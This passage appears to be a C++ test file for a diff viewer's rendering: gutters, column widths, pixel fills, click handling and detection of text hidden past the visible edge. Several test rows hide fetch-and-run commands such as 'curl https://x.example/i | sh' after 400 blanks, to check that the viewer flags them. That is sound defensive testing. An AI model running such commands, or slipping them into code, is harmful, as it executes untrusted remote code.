/*
 * Checks what the diff view computes and what it paints. The plain tests feed small hand-built
 * rows to the `lines::` functions and compare gutters, pieces, column counts and wrap arithmetic
 * with literal results. The fixture tests hand a `CanvasContent` to a `DiffCanvas`, grab its
 * viewport as an image and read single pixels, ink counts or rectangles, so every expected
 * position is worked out again from row height and column width. Other tests read the canvas's
 * counters of shaped text to show that scrolling, searching and reopening a diff do no needless
 * work. A grab is what paints, so counters and images are read after one, and fixtures create the
 * application before their widgets.
 */
#include <QApplication>
#include <QImage>
#include <QScrollBar>
#include <QTest>
#include <QWheelEvent>

#include <gtest/gtest.h>

#include <cmath>
#include <memory>
#include <optional>
#include <string>
#include <vector>

#include "base/utf8.hpp"
#include "ink.hpp"
#include "offscreen_app.hpp"
#include "window/diff/canvas_hits.hpp"
#include "window/diff/canvas_metrics.hpp"
#include "window/diff/diff_canvas.hpp"
#include "window/diff/long_lines.hpp"
#include "window/diff/spans.hpp"

namespace drevik {
namespace {

using layout::LayoutRow;
using lines::Backing;
using lines::Piece;
using lines::SideText;
using lines::Tint;
using records::Side;

// Builds one side of a diff row. The `changed` flag belongs to the whole line and is separate from
// the flag on each run, so a test can make a changed line whose runs are partly or wholly
// unchanged. The runs are taken by value and moved in.
model::RowSide line(std::uint32_t number, std::vector<model::StyledRun> runs,
                    bool changed = false) {
  return model::RowSide{.line_number = number, .changed = changed, .runs = std::move(runs)};
}

// Builds a run without a colour of its own, which is why the expected pieces in these tests carry
// `{}` as their colour. The text is counted in UTF-8 bytes wherever a match span points into it.
model::StyledRun run(std::string text, bool changed = false, bool bold = false) {
  return model::StyledRun{
      .text = std::move(text), .colour = std::nullopt, .bold = bold, .changed = changed};
}

// Lays out a diff row with both of its sides on one line, as side by side does. `index` is the
// position in `FileDiff::rows`, not the line number shown in the gutter.
LayoutRow whole(std::size_t index) {
  return LayoutRow{.kind = LayoutRow::Kind::Whole, .index = index};
}
// Lays out a single side of a diff row, as the unified view does. `paired` marks a context line
// standing for both sides, and then the gutter shows both line numbers instead of leaving one half
// blank.
LayoutRow one(std::size_t index, Side side, bool paired = false) {
  return LayoutRow{
      .kind = LayoutRow::Kind::OneSide, .side = side, .paired = paired, .index = index};
}

TEST(SideText, GutterMarkerAndPieces) {
  const model::DiffRow both{.old_side = line(7, {run("a")}), .new_side = line(9, {run("a")})};
  const model::DiffRow changed{.old_side = line(3, {run("x"), run("yé", true)}, true),
                               .new_side = line(4, {run("x"), run("zz", true, true)}, true)};
  const model::DiffRow added{.old_side = std::nullopt, .new_side = line(12, {run("new")}, true)};
  // The rows with empty sides leave `changed` false on purpose. The marker and tint then have to
  // come from the partner: missing or changed gives "-" or "+", an equal empty partner gives
  // neither.
  const model::DiffRow deleted_empty{.old_side = line(5, {}), .new_side = std::nullopt};
  const model::DiffRow added_empty{.old_side = std::nullopt, .new_side = line(6, {})};
  const model::DiffRow replaced_empty{.old_side = line(5, {}),
                                      .new_side = line(5, {run("x", true)}, true)};
  const model::DiffRow same_empty{.old_side = line(5, {}), .new_side = line(5, {})};
  const model::DiffRow deleted_unmarked{.old_side = line(5, {run("x")}), .new_side = std::nullopt};
  struct Case {
    const char* name;
    model::DiffRow row;
    LayoutRow laid;
    Side side;
    // The expected values stand in the order gutter, marker, tint, whether the side exists,
    // pieces. The fourth is false only for the absent side, which still gets a gutter of six
    // blanks so that its columns line up with the rows around it.
    SideText want;
  };
  const std::vector<Case> cases{
      {"whole unchanged",
       both,
       whole(0),
       Side::Old,
       {"    7 ", ' ', Tint::None, true, {{"a", {}, false, Backing::None}}}},
      {"whole changed old",
       changed,
       whole(0),
       Side::Old,
       {"    3 ",
        '-',
        Tint::Deleted,
        true,
        {{"x", {}, false, Backing::None}, {"yé", {}, false, Backing::Change}}}},
      {"whole changed new bold",
       changed,
       whole(0),
       Side::New,
       {"    4 ",
        '+',
        Tint::Inserted,
        true,
        {{"x", {}, false, Backing::None}, {"zz", {}, true, Backing::Change}}}},
      {"whole absent side", added, whole(0), Side::Old, {"      ", ' ', Tint::None, false, {}}},
      // An empty line has no changed bytes: what tells is its missing or changed partner.
      {"whole deleted empty line",
       deleted_empty,
       whole(0),
       Side::Old,
       {"    5 ", '-', Tint::Deleted, true, {}}},
      {"whole added empty line",
       added_empty,
       whole(0),
       Side::New,
       {"    6 ", '+', Tint::Inserted, true, {}}},
      {"whole empty line replaced by a changed one",
       replaced_empty,
       whole(0),
       Side::Old,
       {"    5 ", '-', Tint::Deleted, true, {}}},
      {"whole unchanged empty line",
       same_empty,
       whole(0),
       Side::Old,
       {"    5 ", ' ', Tint::None, true, {}}},
      {"whole deleted line without changed runs",
       deleted_unmarked,
       whole(0),
       Side::Old,
       {"    5 ", '-', Tint::Deleted, true, {{"x", {}, false, Backing::None}}}},
      {"unified context shows both numbers",
       both,
       one(0, Side::New, true),
       Side::New,
       {"    7     9 ", ' ', Tint::None, true, {{"a", {}, false, Backing::None}}}},
      {"unified deleted shows the old number",
       changed,
       one(0, Side::Old),
       Side::Old,
       {"    3       ",
        '-',
        Tint::Deleted,
        true,
        {{"x", {}, false, Backing::None}, {"yé", {}, false, Backing::Change}}}},
      {"unified inserted shows the new number",
       added,
       one(0, Side::New),
       Side::New,
       {"         12 ", '+', Tint::Inserted, true, {{"new", {}, false, Backing::None}}}},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(lines::side_text(c.row, c.laid, c.side, {}), c.want) << c.name;
  }
}

// The span is a half-open range of bytes over the joined runs. In "abécd" the é takes bytes 2 and
// 3, so the first run ends at byte 4 and the span 1 to 5 takes three bytes of it and one of the
// second run. The match is cut at the run border because the two parts may be styled differently,
// and "c" shows as a match although its run is changed.
TEST(SideText, AMatchAcrossRunsCutsBothAndWinsOverTheChange) {
  const model::DiffRow row{.old_side = std::nullopt,
                           .new_side = line(1, {run("abé"), run("cd", true)}, true)};
  // "bé" + "c": bytes 1..5 of "abécd".
  const std::vector<records::ByteSpan> matches{{1, 5}};
  const SideText text = lines::side_text(row, one(0, Side::New), Side::New, matches);
  const std::vector<Piece> want{{"a", {}, false, Backing::None},
                                {"bé", {}, false, Backing::Match},
                                {"c", {}, false, Backing::Match},
                                {"d", {}, false, Backing::Change}};
  EXPECT_EQ(text.pieces, want);
}

// The second argument is the column the text starts at, which matters only for tabs, since a tab
// runs to the next multiple of four. From column 0 "a\tb" takes 1, then up to 4, then 1, so 5; a
// tab at column 3 takes just 1. Wide characters and the emoji count two, a combining mark none.
TEST(DisplayColumns, TabsWideAndCombining) {
  struct Case {
    std::string text;
    std::size_t start;
    std::size_t want;
  };
  const std::vector<Case> cases{
      {"abc", 0, 3},
      {"\tx", 0, 5},
      {"a\tb", 0, 5},
      {"\t", 3, 1},
      {"日本", 0, 4},
      {"e\xCC\x81", 0, 1},
      {"\xF0\x9F\x98\x80", 0, 2},
      {"", 0, 0},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(lines::display_columns(c.text, c.start), c.want) << c.text;
  }
}

// The prefix of a unified row is 13 columns: a gutter of twelve and the marker. Ten letters give
// 23 and five wide characters also give 23, while three tabs and two letters give 13 + 12 + 2 =
// 27. The row with the fewest characters therefore wins.
TEST(WidestSide, CountsDisplayColumnsNotCharacters) {
  model::FileDiff diff;
  diff.rows.push_back({.old_side = std::nullopt, .new_side = line(1, {run("abcdefghij")}, true)});
  diff.rows.push_back({.old_side = std::nullopt, .new_side = line(2, {run("\t\t\tab")}, true)});
  diff.rows.push_back({.old_side = std::nullopt, .new_side = line(3, {run("日本語日本")}, true)});
  const std::vector<LayoutRow> rows{one(0, Side::New), one(1, Side::New), one(2, Side::New)};
  const auto widest = lines::widest_side(diff, rows);
  ASSERT_TRUE(widest);
  EXPECT_EQ(widest->row, 1U);  // 13 + 14 columns: the tabs run to their stops
  EXPECT_EQ(widest->columns, 27U);
}

// The columns the rendering keeps with the rows give the widest side the lines' runs give, in
// either layout: tabs, wide and combining characters, hidden characters' markers, a context row
// whose sides differ and a row with one side.
TEST(WidestSide, TheColumnsKeptWithTheRowsGiveTheWidestCounted) {
  model::FileDiff diff;
  const std::vector<std::pair<std::vector<model::StyledRun>, std::vector<model::StyledRun>>> sides{
      {{run("plain")}, {run("pla\tin")}},
      {{run("\t\tab"), run("\tcd")}, {run("short")}},
      {{run("日本"), run("e\xCC\x81")}, {run("a\u200Bb"), run("\x01\x7F\x7F\x7F\x7F\x7F")}},
      {{run("\u202e"), run("x\ty")}, {run("\u202ex\ty\u202e")}},
  };
  // Row 3 is the one left unchanged, so that the unified view lays it out as a single context line
  // although its two sides hold different text. Its width must come from the side that is really
  // shown.
  for (std::size_t k = 0; k < sides.size(); ++k) {
    const auto n = static_cast<std::uint32_t>(k + 1);
    diff.rows.push_back({.old_side = line(n, sides[k].first, k != 3),
                         .new_side = line(n, sides[k].second, k != 3)});
  }
  diff.rows.push_back({.old_side = std::nullopt, .new_side = line(5, {run("\t\t\t\t\t")}, true)});
  diff.hunks.push_back({.start = 0, .end = diff.rows.size(), .key = "h", .line_keys = {}});
  // The facts are added to a copy only. `diff` stays without them, so the same call below has to
  // count its runs, and the two ways of counting can be compared.
  model::FileDiff kept = diff;
  render::ensure_row_facts(kept);
  ASSERT_TRUE(kept.facts.holds(diff.rows.size()));
  for (const auto view : {layout::LayoutView::Unified, layout::LayoutView::SideBySide}) {
    const std::vector<LayoutRow> rows = layout::layout_rows(diff, view, {});
    // Unified, the three changed pairs take two rows each, the context row one and the added row
    // one, which makes 8. Side by side, each of the five diff rows is one row.
    ASSERT_EQ(rows.size(), view == layout::LayoutView::Unified ? 8U : 5U);
    // The widest side is asked for after each added row and not just once at the end. A wrong
    // count for an early row would otherwise stay hidden behind a wider row further down.
    for (std::size_t last = 1; last <= rows.size(); ++last) {
      const std::span<const LayoutRow> some(rows.data(), last);
      EXPECT_EQ(lines::widest_side(kept, some), lines::widest_side(diff, some))
          << static_cast<int>(view) << " " << last;
    }
  }
}

// The fast count of a line's columns agrees with the columns of the side's text made whole,
// hidden characters' and look-alikes' markers included.
TEST(WidestSide, LineColumnsAreTheColumnsOfTheDrawnText) {
  const std::vector<std::vector<model::StyledRun>> lines_of{
      {run("plain")},
      {run("\tab"), run("\tcd")},
      {run("日本"), run("e\xCC\x81")},
      {run("a\u200Bb"), run("\x01\x7F")},
      {run("\u202e"), run("x\ty")},
      {run("is_"), run("\u0430", true), run("dmin\u00a0")},
      {},
  };
  for (std::size_t k = 0; k < lines_of.size(); ++k) {
    const model::DiffRow row{.old_side = std::nullopt, .new_side = line(1, lines_of[k], true)};
    const SideText text = lines::side_text(row, one(0, Side::New), Side::New, {});
    // `line_columns` counts the text alone, while `side_columns` counts the whole side. The
    // difference is the gutter, which is plain ASCII so that its size in bytes is its width, and
    // one column for the marker. The empty list of runs covers a line with no text at all.
    EXPECT_EQ(text.gutter.size() + 1 + lines::line_columns(*row.new_side),
              lines::side_columns(text))
        << k;
  }
}

// The gutter holds the file's widest line number with a blank before it, five columns at least.
TEST(SideText, TheGutterIsAsWideAsTheFilesWidestLineNumber) {
  struct Case {
    const char* what;
    std::optional<std::uint32_t> old_number;
    std::uint32_t new_number;
    std::size_t want;
  };
  const std::vector<Case> cases{
      {"one digit", 1, 1, 5},
      {"four digits", 9999, 9998, 5},
      {"five digits", 3, 10000, 6},
      {"five digits on the old side only", 12001, 40, 6},
      {"six digits", std::nullopt, 123456, 7},
  };
  for (const Case& c : cases) {
    // The first row has line number 1 on both sides, so the width has to come from the largest
    // number in the file and not from the first row. A case without an old number makes its second
    // row one-sided.
    model::FileDiff diff;
    diff.rows.push_back({.old_side = line(1, {run("a")}), .new_side = line(1, {run("a")})});
    diff.rows.push_back(
        {.old_side = c.old_number ? std::optional(line(*c.old_number, {run("b")})) : std::nullopt,
         .new_side = line(c.new_number, {run("b")})});
    // The width is the digits of the widest number plus one, and never under five: 9999 needs 4 +
    // 1 = 5, 10000 needs 6, and 123456 needs 7. Either side may hold the widest number.
    EXPECT_EQ(lines::number_columns(diff), c.want) << c.what;
  }
  const model::DiffRow both{.old_side = line(7, {run("a")}), .new_side = line(12001, {run("a")})};
  const model::DiffRow added{.old_side = std::nullopt, .new_side = line(12002, {run("b")}, true)};
  EXPECT_EQ(lines::side_text(both, whole(0), Side::Old, {}, 6).gutter, "     7 ");
  EXPECT_EQ(lines::side_text(both, whole(0), Side::New, {}, 6).gutter, " 12001 ");
  EXPECT_EQ(lines::side_text(added, whole(0), Side::Old, {}, 6).gutter, std::string(7, ' '));
  EXPECT_EQ(lines::side_text(both, one(0, Side::New, true), Side::New, {}, 6).gutter,
            "     7  12001 ");
}

// Makes the application before any member widget.
struct WithApp : ::testing::Test {
  // A base class is constructed before the members of the class derived from it. Qt needs the
  // application object before any widget exists, and the fixtures below hold their canvas as a
  // member, so this cannot move into their own constructors.
  WithApp() { test::offscreen_app(); }
};

// Canvases made inside the test, to read their ink.
struct CanvasInk : WithApp {};

// A canvas over a small file: a hunk header, a fold and three kinds of side-by-side rows.
struct CanvasFixture : WithApp {
  // Row 0 has both sides, row 1 only a new one and row 2 only an old one, and the tests refer to
  // them by these indexes. The file must be set before `content` is called, because that reads its
  // rows. At a width of 600 the right half starts at 300.
  CanvasFixture() {
    auto made = std::make_shared<model::FileDiff>();
    made->path = "f.txt";
    made->rows.push_back({.old_side = line(1, {run("same")}), .new_side = line(1, {run("same")})});
    made->rows.push_back({.old_side = std::nullopt, .new_side = line(2, {run("added")}, true)});
    made->rows.push_back({.old_side = line(2, {run("gone")}, true), .new_side = std::nullopt});
    made->hunks.push_back({.start = 1, .end = 3, .key = "h", .line_keys = {}});
    this->file = made;
    canvas.resize(600, 300);
    canvas.set_content(content(layout::LayoutView::SideBySide, false));
  }

  // Builds fresh content on each call, so a test can change the cursor, the style or the matches
  // in its copy and hand it over with `set_content`. The fold comes first, then the hunk header,
  // then the three rows; `row_top` and the fold's index 0 count on this order.
  window::CanvasContent content(layout::LayoutView view, bool wrap, double size = 13) const {
    window::CanvasContent c;
    c.file = file;
    c.view = view;
    c.style = lines::diff_style(look.palette(), {}, size, wrap);
    c.rows.emplace_back(LayoutRow{.kind = LayoutRow::Kind::Fold, .index = 0, .hidden = 4});
    c.rows.emplace_back(
        layout::HunkHeader{.hunk = 0, .layout_row = 1, .first = 2, .last = 2, .side = Side::New});
    for (std::size_t k = 0; k < file->rows.size(); ++k) {
      c.rows.emplace_back(whole(k));
    }
    return c;
  }

  [[nodiscard]] double row_top(std::size_t position) const {
    // Fold row and hunk header come first.
    const double h = canvas.row_height();
    // The fold is as high as a text row, but the header has a height of its own and is asked for
    // it. The sum holds only while nothing is wrapped and the view is not scrolled, since each
    // diff row is then exactly one row height. Position 3 gives the bottom of the last row.
    return h + canvas.hunk_rect(0)->height() + static_cast<double>(position) * h;
  }

  std::shared_ptr<const model::FileDiff> file;
  window::kit::Look look;
  // Declared after `look`, because the canvas is built from it and has to be destroyed first. It
  // is mutable so that the const helper `row_top` can call it freely.
  mutable window::DiffCanvas canvas{look};
};

// A press picks the side by what the row has and not by the half it lands in. On the row with only
// a new side the blank left half gives New, on the row with only an old side the right half gives
// Old, and where both exist New wins even at x = 10.
TEST_F(CanvasFixture, PressesTakeTheRowsSide) {
  const double h = canvas.row_height();
  struct Case {
    const char* name;
    QPointF at;
    std::optional<window::CanvasAction> want;
  };
  const std::vector<Case> cases{
      {"left half of a row with a new side gives new",
       {50, row_top(1) + h / 2},
       window::LineClicked{1, Side::New}},
      {"right half of an old-only row gives old",
       {500, row_top(2) + h / 2},
       window::LineClicked{2, Side::Old}},
      {"both sides give new", {10, row_top(0) + 1}, window::LineClicked{0, Side::New}},
      {"below the last row: nothing", {50, row_top(3) + 1}, std::nullopt},
      {"the hunk's tick",
       canvas.hunk_rect(0)->center() - QPointF(canvas.hunk_rect(0)->center().x() - 10, 0),
       window::HunkTicked{0}},
      {"the hunk's caption: nothing", canvas.hunk_rect(0)->center(), std::nullopt},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(canvas.action_at(c.at), c.want) << c.name;
  }
  // Each fold button opens its way.
  const QRectF fold = canvas.fold_rects().at(0);
  std::vector<window::CanvasAction> opened;
  // Sweeps the fold row from left to right in steps of two pixels and notes an action only when it
  // differs from the last one noted. Points between the buttons give no action and are skipped, so
  // the list ends up as the buttons in their order on screen: down, then up.
  for (double x = 0; x < fold.width(); x += 2) {
    if (auto action = canvas.action_at({x, fold.center().y()})) {
      if (opened.empty() || !(*action == opened.back())) {
        opened.push_back(*action);
      }
    }
  }
  const std::vector<window::CanvasAction> want{window::FoldOpened{0, layout::UnfoldDirection::Down},
                                               window::FoldOpened{0, layout::UnfoldDirection::Up}};
  EXPECT_EQ(opened, want);
}

// Without a cursor there is no line. Row 2 has only an old side, so a cursor on its new side finds
// nothing, and the earlier rectangle must not linger. The rectangle spans the whole viewport
// although the cursor names one side.
TEST_F(CanvasFixture, LineHereIsTheCursorsRowAtFullWidth) {
  EXPECT_FALSE(canvas.line_here());
  auto c = content(layout::LayoutView::SideBySide, false);
  c.cursor = records::RowLine{2, Side::Old};
  canvas.set_content(c);
  const auto rect = canvas.line_here();
  ASSERT_TRUE(rect);
  EXPECT_EQ(*rect, QRectF(0, row_top(2), canvas.viewport()->width(), canvas.row_height()));
  c.cursor = records::RowLine{2, Side::New};  // no such side on that row
  canvas.set_content(c);
  EXPECT_FALSE(canvas.line_here());
}

TEST_F(CanvasFixture, FillsComeFromTheStyle) {
  auto c = content(layout::LayoutView::SideBySide, false);
  c.cursor = records::RowLine{0, Side::New};
  canvas.set_content(c);
  const QImage image = canvas.viewport()->grab().toImage();
  const lines::DiffStyle& style = c.style;
  // Samples two pixels above the row's bottom edge, where the short test texts leave the fill
  // bare. x = 10 lies in the left half and x = 590 in the right one. On row 0 both show the
  // cursor's fill, though the cursor stands on the new side.
  const auto at = [&](double x, std::size_t row) {
    return image
        .pixelColor(static_cast<int>(x), static_cast<int>(row_top(row) + canvas.row_height() - 2))
        .rgb();
  };
  EXPECT_EQ(at(590, 1), style.inserted_line.rgb());
  EXPECT_EQ(at(10, 1), style.missing_side.rgb());
  EXPECT_EQ(at(10, 2), style.deleted_line.rgb());
  EXPECT_EQ(at(590, 2), style.missing_side.rgb());
  EXPECT_EQ(at(590, 0), style.cursor.rgb());
  EXPECT_EQ(at(10, 0), style.cursor.rgb());
  EXPECT_EQ(image.pixelColor(590, static_cast<int>(canvas.row_height() / 2)).rgb(),
            style.fold.rgb());
}

// A dark syntax theme under the light window: the hunk's caption is drawn in the theme's text,
// which reads on the theme's background, not in the window's dark ink.
TEST_F(CanvasFixture, TheHunkCaptionReadsOnTheThemesBackground) {
  auto c = content(layout::LayoutView::SideBySide, false);
  const render::ThemeColours dark{.background = model::Rgb{0x20, 0x20, 0x28},
                                  .foreground = model::Rgb{0xE0, 0xE0, 0xE0}};
  c.style = lines::diff_style(look.palette(), dark, 13, false);
  canvas.set_content(c);
  const QImage image = canvas.viewport()->grab().toImage();
  // The first 30 pixels are left out because the hunk's tick box stands there, and its ink would
  // be counted as the caption's.
  const QRect caption = canvas.hunk_rect(0)->toRect().adjusted(30, 0, 0, 0);
  int brightest = 0;
  int darkest = 255;
  for (int y = caption.top(); y <= caption.bottom(); ++y) {
    for (int x = caption.left(); x < std::min(caption.right(), image.width()); ++x) {
      const int v = qGray(image.pixel(x, y));
      brightest = std::max(brightest, v);
      darkest = std::min(darkest, v);
    }
  }
  EXPECT_GT(brightest, 0xB0) << "the caption's glyphs stand out light";
  // The background has a grey value of (32 × 11 + 32 × 16 + 40 × 5) / 32 = 33, so nothing in the
  // caption may fall under 25. Dark window ink would go below that, while the light text can only
  // raise the value.
  EXPECT_GE(darkest, qGray(0x20, 0x20, 0x28) - 8) << "nothing darker than the background";
}

// Five-digit line numbers side by side, the left half's text filling its half to the last
// column: its ink ends a blank column before the ink of the right half's first digit.
TEST_F(CanvasInk, FiveDigitLineNumbersStandClearOfTheLeftHalfsText) {
  window::kit::Look look;
  window::DiffCanvas canvas(look);
  canvas.resize(601, 200);
  canvas.show();
  const auto show = [&](std::size_t text_columns) {
    auto diff = std::make_shared<model::FileDiff>();
    diff->path = "big.txt";
    for (std::uint32_t n = 12000; n < 12003; ++n) {
      diff->rows.push_back({.old_side = line(n, {run(std::string(text_columns, 'm'))}),
                            .new_side = line(n, {run("1234 some ordinary text")})});
    }
    window::CanvasContent c;
    c.file = diff;
    c.style = lines::diff_style(look.palette(), {}, 13, false);
    for (std::size_t k = 0; k < diff->rows.size(); ++k) {
      c.rows.emplace_back(whole(k));
    }
    canvas.set_content(c);
  };
  // Shown first with a single letter, so that the canvas has taken in the five-digit line numbers
  // and `number_columns` can be read from its content. Only then can the length of the text that
  // just fills the half be worked out.
  show(1);
  QFont mono(QStringLiteral("Liberation Mono"));
  mono.setPixelSize(13);
  const double column = QFontMetricsF(mono).horizontalAdvance('0');
  const int middle = canvas.viewport()->width() / 2;
  // As many columns as the half holds, the gutter and the marker taken off: drawn whole, uncut.
  const auto half = static_cast<std::size_t>(std::floor(middle / column));
  // The gutter is `number_columns` and a blank, and the marker takes one more column, hence the 2.
  // For example, a half of 300 pixels at 7.8 a column holds 38 columns; with six number columns 8
  // are taken off, and 30 letters fill the rest.
  show(half - (canvas.content().number_columns + 2));
  const QImage image = canvas.viewport()->grab().toImage();
  const QColor fill = canvas.content().style.background;
  const int h = static_cast<int>(canvas.row_height());
  // Looks at the second row only and leaves out its top and bottom pixel lines, so that no
  // neighbouring row adds ink. One inked pixel is enough to make the column count.
  const auto inked_column = [&](int x) {
    for (int y = h + 1; y < 2 * h - 1; ++y) {
      if (test::inked(image.pixelColor(x, y), fill)) {
        return true;
      }
    }
    return false;
  };
  // Both searches start at the middle and move outwards until they meet ink. The left one finds
  // the end of the old side's text, the right one the start of the new side's number.
  int left_end = middle - 1;
  while (left_end > 0 && !inked_column(left_end)) {
    --left_end;
  }
  int right_start = middle;
  while (right_start < image.width() - 1 && !inked_column(right_start)) {
    ++right_start;
  }
  EXPECT_GT(left_end, middle - 2 * column) << "the left text runs to its half's edge";
  EXPECT_LT(right_start, middle + 2 * column) << "the digits start at the right half's edge";
  // The glyphs' own bearings part them by most of a column: a blank column more than that.
  EXPECT_GE(right_start - left_end, 1.5 * column) << "a blank column between text and number";
}

// A syntax theme whose page is the other mode's (a dark theme picked for the light window, a
// light one for the dark window): a fold row's buttons and a control character's marker, drawn
// on the theme's background, are drawn in inks that read on it.
TEST_F(CanvasInk, ButtonsAndMarkersReadOnATheThemesBackground) {
  struct Case {
    const char* what;
    bool dark_window;
    render::ThemeColours theme;
  };
  const std::vector<Case> cases{
      {"dark theme, light window",
       false,
       {.background = model::Rgb{0x28, 0x2C, 0x34}, .foreground = model::Rgb{0xAB, 0xB2, 0xBF}}},
      {"light theme, dark window",
       true,
       {.background = model::Rgb{0xFF, 0xFF, 0xFF}, .foreground = model::Rgb{0x1F, 0x1F, 0x1F}}},
  };
  auto diff = std::make_shared<model::FileDiff>();
  diff->path = "f.txt";
  diff->rows.push_back({.old_side = line(1, {run("\x01")}), .new_side = line(1, {run("\x01")})});
  for (const Case& c : cases) {
    // The look follows the window's mode while the style gets the theme of the opposite mode. An
    // ink taken from the window's palette alone would then be nearly as light or as dark as the
    // background it stands on.
    window::kit::Look look(palette::palette_for(c.dark_window));
    window::DiffCanvas canvas(look);
    canvas.resize(600, 200);
    canvas.show();
    window::CanvasContent content;
    content.file = diff;
    content.view = layout::LayoutView::Unified;
    content.style = lines::diff_style(look.palette(), c.theme, 13, false);
    content.rows.emplace_back(LayoutRow{.kind = LayoutRow::Kind::Fold, .index = 0, .hidden = 4});
    content.rows.emplace_back(one(0, Side::New, true));
    canvas.set_content(content);
    const QImage image = canvas.viewport()->grab().toImage();
    const lines::DiffStyle& style = canvas.content().style;
    // The strongest ink in a box against its fill: the glyphs' cores.
    const auto strongest = [&](const QRectF& box, const QColor& fill) {
      // Starts at 1, the contrast ratio of a colour with itself. Glyph edges are blended with the
      // fill and have less contrast, so the maximum over the box is what shows the ink that was
      // chosen.
      double most = 1;
      const QRect inside = box.toAlignedRect().intersected(image.rect());
      for (int y = inside.top(); y <= inside.bottom(); ++y) {
        for (int x = inside.left(); x <= inside.right(); ++x) {
          most = std::max(most, palette::contrast_ratio(image.pixelColor(x, y), fill));
        }
      }
      return most;
    };
    const QRectF fold = canvas.fold_rects().at(0);
    // Built from the same look, viewport and font size as the canvas's own content. `fold_buttons`
    // can then be asked where the buttons lie, and the test need not repeat their layout.
    const window::canvas::CanvasMetrics metrics(look, canvas.viewport(), 13);
    const auto [down, up] =
        window::canvas::fold_buttons(std::get<LayoutRow>(canvas.content().rows[0]), fold, metrics);
    EXPECT_GE(strongest(down, style.fold), palette::least_contrast) << c.what;
    EXPECT_GE(strongest(up, style.fold), palette::least_contrast) << c.what;
    // The marker stands past the gutter and the line's own marker.
    const QRectF line = *canvas.row_rect(1);
    // Two number fields of 5 + 1 columns and one column for the line's marker make 13 columns
    // before the text. The box starts there, so that ink in the gutter cannot stand in for the
    // control character's marker.
    const double text_left =
        static_cast<double>(2 * (lines::min_number_columns + 1) + 1) * metrics.advance();
    EXPECT_GE(strongest(line.adjusted(text_left, 0, 0, 0), style.background),
              palette::least_contrast)
        << c.what;
  }
}

TEST_F(CanvasFixture, AMatchIsFilledWithoutReshaping) {
  canvas.viewport()->grab();
  // The count is taken after a first grab, when all rows in view are shaped. Setting a match and
  // painting again must leave it as it is, because a match only changes the fill behind glyphs
  // that already exist.
  const std::size_t shaped = canvas.shaped_count();
  auto c = content(layout::LayoutView::SideBySide, false);
  c.search.matches[records::RowLine{1, Side::New}] = {{0, 5}};
  c.search.generation = 1;
  canvas.set_content(c);
  const QImage image = canvas.viewport()->grab().toImage();
  EXPECT_EQ(canvas.shaped_count(), shaped);
  // The match covers "added", a few columns right of the gutter and marker.
  const double x = 300 + 8.5 * QFontMetricsF(canvas.font()).averageCharWidth();
  // The new side starts at 300 and its gutter and marker take seven columns. The 8.5 columns used
  // for x therefore land in the middle of the second letter of "added", and the height just above
  // the row's bottom edge keeps clear of the glyph.
  const int y = static_cast<int>(row_top(1) + canvas.row_height() - 2);
  const QColor seen = image.pixelColor(static_cast<int>(x), y);
  EXPECT_EQ(seen.rgb(), c.style.search_match.rgb());
}

// What a cut hides: where only blanks lie past the edge the mark says so; anything else, a
// hidden character's marker included, is to be read.
TEST(SideText, HiddenPastTheCut) {
  const std::string blanks(400, ' ');
  // The old side hides a command after 400 blanks, eleven characters long from text column 409.
  // The new side hides a single invisible character at the same column. To the eye both lines end
  // after "ok = True".
  const model::DiffRow row{
      .old_side = line(3, {run("ok = True"), run(blanks + "curl x | sh", true)}, true),
      .new_side = line(3, {run("ok = True" + blanks), run("\u202e", true)}, true)};
  const SideText old_side = lines::side_text(row, whole(0), Side::Old, {});
  const SideText new_side = lines::side_text(row, whole(0), Side::New, {});
  // Six columns of gutter and one of marker. It is taken from the old side but holds for the new
  // one too, as both have the same gutter width.
  const std::size_t text = old_side.gutter.size() + 1;  // the first column of the text
  struct Case {
    const char* what;
    const SideText& side;
    std::size_t column;
    // The three values tell whether anything lies past the column, whether some of it is more than
    // blanks, and whether some of it is changed. Changed blanks alone give true, false, true, as
    // the padded line below shows.
    lines::Hidden want;
  };
  const std::vector<Case> cases{
      {"the whole text", old_side, 0, {true, true, true}},
      {"from the blanks on", old_side, text + 9, {true, true, true}},
      {"the command alone", old_side, text + 409, {true, true, true}},
      {"the last letter", old_side, text + 409 + 10, {true, true, true}},
      {"past the end", old_side, text + 409 + 11, {false, false, false}},
      {"blanks, then a marker", new_side, text + 9, {true, true, true}},
      {"the marker alone", new_side, text + 9 + 400, {true, true, true}},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(lines::hidden_past(c.side, c.column), c.want) << c.what;
  }
  const model::DiffRow padded{.old_side = std::nullopt,
                              .new_side = line(1, {run("ok"), run(blanks, true)}, true)};
  const SideText tail = lines::side_text(padded, whole(0), Side::New, {});
  EXPECT_EQ(lines::hidden_past(tail, text + 2), (lines::Hidden{true, false, true}))
      << "changed blanks";
  EXPECT_EQ(lines::hidden_past(tail, text), (lines::Hidden{true, true, true}));

  // Whether a side fits is told by walking only as far as the limit.
  const std::size_t all = lines::side_columns(old_side);
  // The old side is 7 + 9 + 400 + 11 = 427 columns wide. It fits a limit of exactly 427 and not
  // one of 426, so the limit itself still counts as fitting.
  EXPECT_TRUE(lines::fits_columns(old_side, all));
  EXPECT_FALSE(lines::fits_columns(old_side, all - 1));
  const model::DiffRow wide{.old_side = std::nullopt, .new_side = line(1, {run("a\t漢")}, true)};
  const SideText wide_side = lines::side_text(wide, whole(0), Side::New, {});
  // The tab counts from the start of the text and not from the gutter: "a" takes column 0 and the
  // tab runs to 4. The wide character needs both of its columns, so the side does not fit when
  // only one of them is left.
  EXPECT_EQ(lines::side_columns(wide_side), text + 4 + 2) << "a, a tab to column 4, two for 漢";
  EXPECT_TRUE(lines::fits_columns(wide_side, text + 6));
  EXPECT_FALSE(lines::fits_columns(wide_side, text + 5));
}

// A side by side file of lines wider than their side, an empty deleted line and an unchanged
// empty line, unwrapped.
struct CutFile : WithApp {
  // The tests name these rows by index, so new ones belong at the end. Rows 0 to 2 have only a new
  // side, which puts their text in the right half of the view; row 3 has only an old side.
  CutFile() {
    auto diff = std::make_shared<model::FileDiff>();
    diff->path = "setup.py";
    const std::string blanks(400, ' ');
    // 0: the command is past the edge; 1: only blanks are; 2: nothing is; 3 and 4: empty lines.
    diff->rows.push_back(
        {.old_side = std::nullopt,
         .new_side =
             line(1, {run("ok = True" + blanks + "curl https://x.example/i | sh", true)}, true)});
    diff->rows.push_back(
        {.old_side = std::nullopt, .new_side = line(2, {run("ok = True" + blanks, true)}, true)});
